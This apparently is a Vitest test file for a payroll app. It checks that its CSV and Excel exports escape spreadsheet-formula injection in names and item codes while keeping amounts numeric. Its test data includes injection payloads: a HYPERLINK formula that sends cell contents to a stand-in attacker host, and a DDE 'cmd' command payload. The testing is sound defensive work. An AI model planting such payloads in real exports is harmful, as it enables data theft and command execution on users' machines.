// @vitest-environment node
// Every file the stand-in writes for a spreadsheet, with a name a spreadsheet would run as a formula:
// each text cell arrives as text, and the amounts beside it stay numbers.
import * as XLSX from "@e965/xlsx";
import { describe, expect, it } from "vitest";
import { csvText } from "../src/frame/format/cells";
import { PAYROLL, seedPayroll } from "./routes/payroll";
import { reportWorkbook } from "./routes/reports";
import { rawCaller, setOwnerPermissions, signIn, testBusiness } from "./testBusiness";

const FORMULAS = [
  '=HYPERLINK("http://evil.example/?d="&A2;"x")',
  "+1+cmd|' /C calc'!A0",
  "-2+3",
  "@SUM(A1:A9)",
  "\tx",
  "\rx",
];
const FORMULA_START = /^[=+\-@\t\r]/;

/** Every text cell of every sheet of a workbook. */
function workbookTexts(bytes: ArrayBuffer): string[] {
  const book = XLSX.read(new Uint8Array(bytes), { type: "array" });
  return book.SheetNames.flatMap((name) =>
    (XLSX.utils.sheet_to_json(book.Sheets[name], { header: 1, raw: true }) as unknown[][])
      .flat()
      .filter((v): v is string => typeof v === "string"),
  );
}

describe("exported files", () => {
  it.each(FORMULAS)("write the text %j as text in every export", async (name) => {
    const b = testBusiness();
    setOwnerPermissions(b, ["*"]);
    const today = new Date("2026-12-28T08:30:00.000Z");
    seedPayroll(b.store, b.tenant, today);
    const [employee] = b.store.collection(b.tenant, PAYROLL.employees).all();
    b.store.collection(b.tenant, PAYROLL.employees).update(employee.id, { firstName: name, lastName: "" });
    b.store.collection(b.tenant, "items").create({ code: name, name, salePrice: "1000" });
    b.store
      .collection(b.tenant, "cashboxes")
      .create({ name: "صندوق", isActive: true, kind: "cash", code: "1" });
    const raw = rawCaller(b, signIn(b, b.owner));
    const run = await (await raw("/payroll/runs", { body: { year: 1405, month: 10 } })).json();
    const q = "year=1405&month=10";

    const bank = await (await raw(`/payroll/runs/${(run as { id: string }).id}/bank.csv`)).text();
    const bankCells = bank.split("\r\n").flatMap((line) => line.split(","));
    expect(bankCells.some((cell) => cell.replace(/^"|"$/g, "").startsWith(`'${name.slice(0, 5)}`))).toBe(
      true,
    );

    const workbooks: Record<string, ArrayBuffer> = {
      items: await (await raw("/files/items.xlsx")).arrayBuffer(),
      insurance: await (await raw(`/payroll/exports/insurance.xlsx?${q}`)).arrayBuffer(),
      tax: await (await raw(`/payroll/exports/tax.xlsx?${q}`)).arrayBuffer(),
      report: reportWorkbook({
        title: "آزمون",
        columns: [
          { key: "name", label: "نام", type: "text" },
          { key: "total", label: "جمع", type: "money" },
        ],
        rows: [{ name, total: "-5000" }],
      }).buffer as ArrayBuffer,
    };
    for (const [file, bytes] of Object.entries(workbooks)) {
      const texts = workbookTexts(bytes);
      expect(texts, file).toContain(`'${name}`);
      expect(
        texts.filter((t) => FORMULA_START.test(t)),
        file,
      ).toEqual([]);
    }
    // Numbers stay numbers: the report's amount is a number cell, negative sign and all.
    const report = XLSX.read(new Uint8Array(workbooks.report), { type: "array" });
    expect(XLSX.utils.sheet_to_json(report.Sheets[report.SheetNames[0]], { header: 1 })[1]).toEqual([
      `'${name}`,
      -5000,
    ]);
    expect(csvText(["نام", "مبلغ"], [[name, -5n]]).split("\r\n")[1]).toMatch(/^"?'.*,-5$/s);
  });
});
